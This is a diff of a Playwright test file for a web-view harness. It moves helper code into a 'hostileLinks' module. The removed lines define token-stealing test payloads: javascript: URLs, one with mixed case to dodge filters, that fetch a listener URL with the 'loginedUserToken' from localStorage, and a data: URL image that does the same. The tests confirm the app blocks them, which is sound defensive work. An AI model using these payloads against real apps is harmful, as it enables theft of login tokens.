@@ -1,7 +1,7 @@
-import { createServer as createHttpServer } from 'node:http';
 import { type AddressInfo, createServer } from 'node:net';
 import type { Frame, Page } from '@playwright/test';
 import { expect, test } from './fixtures';
+import { ERROR_TEXT, hostile, listener } from './hostileLinks';
 
 /** The demo's three origins: the app's own, a second allowed one, and one the app does not allow. */
 function origins(base: string) {
@@ -241,31 +241,6 @@ test('an agreement text shows without running its scripts', async ({ page }) => 
   await expect(page.locator('.kv-text-web-view script, .kv-agreement-card script')).toHaveCount(0);
   expect(await page.evaluate(() => document.title)).toBe('Web view harness');
 });
-
-/** A server of this machine that counts every request it gets: a hostile address must reach it never. */
-async function listener(): Promise<{ url: string; hits: () => number; close: () => Promise<void> }> {
-  let hits = 0;
-  const server = createHttpServer((_req, res) => {
-    hits += 1;
-    res.end('ok');
-  });
-  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
-  const { port } = server.address() as AddressInfo;
-  return {
-    url: `http://127.0.0.1:${port}/`,
-    hits: () => hits,
-    close: () => new Promise((resolve) => server.close(() => resolve())),
-  };
-}
-
-/** Addresses that would take the token to `to` if they ran in the app's origin or got it filled in. */
-const hostile = (to: string) => [
-  `javascript:fetch('${to}?t='+localStorage.getItem('loginedUserToken'))`,
-  `  JaVaScRiPt:fetch('${to}?t='+localStorage.getItem('loginedUserToken'))`,
-  `data:text/html,<img src="${to}?t={token}">`,
-];
-
-const ERROR_TEXT = '该页面无法打开，请检查网络~';
 
 test.describe('a hostile address', () => {
   test('given to the web page route shows the error view and sends nothing', async ({ page }) => {
